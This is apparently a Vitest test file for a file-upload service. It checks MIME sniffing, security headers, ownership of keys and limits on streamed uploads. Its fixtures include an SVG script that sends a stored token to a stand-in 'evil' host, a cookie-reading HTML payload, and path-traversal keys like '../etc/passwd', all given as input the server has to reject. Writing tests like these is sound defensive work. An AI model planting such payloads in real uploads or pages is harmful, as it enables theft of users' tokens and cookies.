import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { mkdtempSync, writeFileSync } from 'node:fs'
import { request } from 'node:http'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { buildApp, type BuiltApp } from '../app'
import { testSettings } from '../settings'
import { issueUploadToken } from './token'

const dir = mkdtempSync(join(tmpdir(), 'morvane-upload-'))
const settings = testSettings({ uploadDir: dir, uploadLimit: 256 * 1024 })
let built: BuiltApp
let base = ''
beforeAll(async () => {
  built = await buildApp(settings)
  base = await built.app.listen({ port: 0, host: '127.0.0.1' })
})
afterAll(async () => { await built.app.close() })

/** Small files as the app uploads them, and files it never uploads. */
const files = {
  png: Buffer.from('89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c4890000000d49444154789c6360000002000100e221bc330000000049454e44ae426082', 'hex'),
  mp4: Buffer.from('000000186674797069736f6d0000020069736f6d69736f320000000866726565', 'hex'),
  mp3: Buffer.concat([Buffer.from('fffb9064', 'hex'), Buffer.alloc(413)]),
  svg: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil/?"+localStorage.token)</script></svg>'),
  html: Buffer.from('<!doctype html><script>alert(document.cookie)</script>'),
}

const boundary = '----morvane'
function form(fields: Record<string, string>, file?: Buffer) {
  const parts: Buffer[] = Object.entries(fields).map(([k, v]) => Buffer.from(`--${boundary}\r\ncontent-disposition: form-data; name="${k}"\r\n\r\n${v}\r\n`))
  if (file) parts.push(Buffer.from(`--${boundary}\r\ncontent-disposition: form-data; name="file"; filename="f"\r\ncontent-type: application/octet-stream\r\n\r\n`), file, Buffer.from('\r\n'))
  return { payload: Buffer.concat([...parts, Buffer.from(`--${boundary}--\r\n`)]), headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } }
}
const token = (uid: number) => issueUploadToken(settings, uid)
const upload = (key: string, file: Buffer, as: number | string = 10001) =>
  built.app.inject({ method: 'POST', url: '/upload', ...form({ key, token: typeof as === 'number' ? token(as) : as }, file) })
const fetchFile = (path: string) => built.app.inject(path)
let n = 0
const freshKey = (ext: string) => `17000000000${String(++n).padStart(8, '0')}.${ext}`

describe('object storage', () => {
  it('stores the kinds the app uploads, serves each as its bytes show, and answers a cover frame for a video', async () => {
    for (const [ext, file, type] of [['MP4', files.mp4, 'video/mp4'], ['mp3', files.mp3, 'audio/mpeg'], ['html', files.png, 'image/png']] as const) {
      const key = freshKey(ext)
      expect((await upload(key, file)).json()).toMatchObject({ key, size: file.length })
      const served = await fetchFile(`/files/${key}`)
      expect(served.rawPayload.equals(file)).toBe(true)
      expect(served.headers).toMatchObject({ 'content-type': type, 'x-content-type-options': 'nosniff', 'content-security-policy': "default-src 'none'; sandbox" })
      expect(served.headers['content-disposition']).toBeUndefined()
    }
    const key = freshKey('mp4')
    await upload(key, files.mp4)
    // The avatar address carries one more "/".
    expect((await fetchFile(`/files//${key}`)).rawPayload.equals(files.mp4)).toBe(true)
    const frame = await fetchFile(`/files/${key}?vframe/jpg/offset/1/`)
    expect(frame.headers['content-type']).toBe('image/jpeg')
    expect(frame.rawPayload.subarray(0, 2).toString('hex')).toBe('ffd8')
  })

  it.each<[string, string, Buffer | undefined, number | string, number]>([
    ['an SVG with a script, keyed as a picture', freshKey('png'), files.svg, 10001, 415],
    ['a web page, keyed as a picture', freshKey('jpg'), files.html, 10001, 415],
    ['a key with a folder', '../etc/passwd', files.png, 10001, 400],
    ['a key with a slash', 'a/b.png', files.png, 10001, 400],
    ['a dot-name key', '.htaccess', files.png, 10001, 400],
    ['a forged token', freshKey('png'), files.png, '10001:1.abc', 401],
    ['no token', freshKey('png'), files.png, '', 401],
    ['no file', freshKey('png'), undefined, 10001, 400],
  ])('refuses %s and stores nothing', async (_case, key, file, as, status) => {
    const res = await built.app.inject({ method: 'POST', url: '/upload', ...form({ key, token: typeof as === 'number' ? token(as) : as }, file) })
    expect(res.statusCode).toBe(status)
    expect(res.json()).toHaveProperty('error')
    expect((await fetchFile(`/files/${encodeURIComponent(key)}`)).statusCode).toBe(404)
  })

  it('refuses a key another user stored, and keeps the victim\'s file; its owner may replace it', async () => {
    const key = freshKey('png')
    await upload(key, files.png, 10001)
    const attack = await upload(key, files.mp4, 10002)
    expect(attack.statusCode).toBe(403)
    expect((await fetchFile(`/files/${key}`)).rawPayload.equals(files.png)).toBe(true)
    expect((await upload(key, files.mp4, 10001)).statusCode).toBe(200)
    expect((await fetchFile(`/files/${key}`)).headers['content-type']).toBe('video/mp4')
  })

  it('serves a file stored before kinds were judged as a download that never runs', async () => {
    writeFileSync(join(dir, '1600000000000000001.svg'), files.svg)
    const served = await fetchFile('/files/1600000000000000001.svg')
    expect(served.headers).toMatchObject({ 'content-type': 'application/octet-stream', 'content-disposition': 'attachment', 'content-security-policy': "default-src 'none'; sandbox" })
    // Nor may anybody take its key over.
    expect((await upload('1600000000000000001.svg', files.png)).statusCode).toBe(403)
  })

  it.each([
    ['a malformed escape', '/files/%25', 400],
    ['a broken escape', '/files/%E0%A4%A', 400],
    ['an unknown key', '/files/nothing.png', 404],
  ])('answers %s with a clear refusal', async (_case, path, status) => {
    const res = await fetchFile(path)
    expect(res.statusCode).toBe(status)
    expect(res.json()).toHaveProperty('error')
  })

  /** Streams an upload whose file never ends; answers the status and how much of the file had been sent by then. */
  function streamUpload(fields: Record<string, string>): Promise<{ status: number; sent: number }> {
    return new Promise((resolve, reject) => {
      const req = request(`${base}/upload`, { method: 'POST', headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } })
      let sent = 0
      let stopped = false
      req.on('response', (res) => { stopped = true; res.resume(); resolve({ status: res.statusCode ?? 0, sent }); req.destroy() })
      req.on('error', (e) => { if (!stopped) reject(e) })
      const head = form(fields).payload.toString().replace(`--${boundary}--\r\n`, '')
      req.write(`${head}--${boundary}\r\ncontent-disposition: form-data; name="file"; filename="f"\r\n\r\n`)
      const chunk = Buffer.concat([files.png, Buffer.alloc(64 * 1024 - files.png.length)])
      const pump = () => {
        if (stopped || sent > 8 * 1024 * 1024) return
        sent += chunk.length
        if (req.write(chunk)) setImmediate(pump)
        else req.once('drain', pump)
      }
      pump()
    })
  }

  it.each([
    // A server that read the file first would answer 413 at the limit, or never, for a file that never ends.
    ['a bad token, before the file is read', { key: freshKey('png'), token: 'nobody' }, 401],
    ['a file over the limit, while it streams', { key: freshKey('png'), token: token(10001) }, 413],
  ])('cuts off an endless upload with %s', async (_case, fields, status) => {
    const { status: got, sent } = await streamUpload(fields)
    expect(got).toBe(status)
    expect(sent).toBeLessThan(8 * 1024 * 1024)
  })

  it('hands out credentials to a logged-in user only', async () => {
    const anon = await built.app.inject('/phalapi/?s=Upload.GetCosInfo')
    expect(anon.json().data.code).toBe(700)
  })
})
